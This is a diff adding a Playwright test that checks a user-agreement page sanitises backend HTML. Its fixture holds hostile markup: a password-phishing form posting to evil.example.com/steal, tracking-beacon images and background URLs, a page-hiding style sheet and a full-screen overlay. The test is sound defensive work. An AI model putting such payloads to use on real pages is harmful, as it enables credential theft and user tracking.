@@ -127,6 +127,49 @@ test('agreement text from the backend is shown without its scripts, handlers or 
   expect(await app.evaluate(() => (window as any).hit)).toBeUndefined()
 })
 
+test('agreement text keeps its formatting but no style sheet, form, cover, outside link or foreign image', async ({
+  app,
+}) => {
+  const beacons: string[] = []
+  await app.route('https://evil.example.com/**', (route) => {
+    beacons.push(route.request().url())
+    return route.fulfill({ status: 204 })
+  })
+  const html =
+    '<style>body{display:none}</style><p style="text-align: center; color: #1989fa">第一条 居中</p>' +
+    '<form action="https://evil.example.com/steal"><input type="password" name="pwd"><button>登录</button></form>' +
+    '<div class="van-overlay" id="app" style="position: fixed; inset: 0; z-index: 9999; color: red">盖住</div>' +
+    '<p style="background: url(https://evil.example.com/bg.gif)">背景</p>' +
+    '<img src="https://evil.example.com/beacon.gif"><img src="/static/image/common/empty-data.png">' +
+    '<a href="http://evil.example.com/plain">明文链接</a><a href="https://example.com/rules">规则</a>'
+  await app.route('**/transport/public/agreement/queryByCode*', (route) =>
+    route.fulfill({
+      json: {
+        code: 200,
+        success: true,
+        message: 'ok',
+        data: { title: '用户服务协议', templateContent: html },
+      },
+    }),
+  )
+  await openApp(app, '', { launch_flag: true })
+  await topPage(app).getByText('《用户服务协议》').click()
+  const content = topPage(app).locator('.agreement__content')
+  await expect(content.getByText('第一条 居中')).toHaveCSS('text-align', 'center')
+  await expect(content.locator('style, form, input, button, [class], [id]')).toHaveCount(0)
+  await expect(content.getByText('盖住')).toHaveCSS('position', 'static')
+  await expect(content.getByText('背景')).not.toHaveAttribute('style')
+  await expect(content.locator('img')).toHaveAttribute('src', /empty-data\.png$/)
+  await expect(content.getByText('明文链接')).not.toHaveAttribute('href')
+  const rules = content.getByText('规则')
+  await expect(rules).toHaveAttribute('target', '_blank')
+  await expect(rules).toHaveAttribute('rel', 'noopener noreferrer')
+  await expect(app.locator('body')).toBeVisible()
+  await app.waitForTimeout(300)
+  await app.screenshot({ path: 'test-results/account-agreement-hostile.png' })
+  expect(beacons).toEqual([])
+})
+
 test('a refused agreement keeps the spinner under 加载中..., a transport failure says 加载失败', async ({
   app,
 }) => {
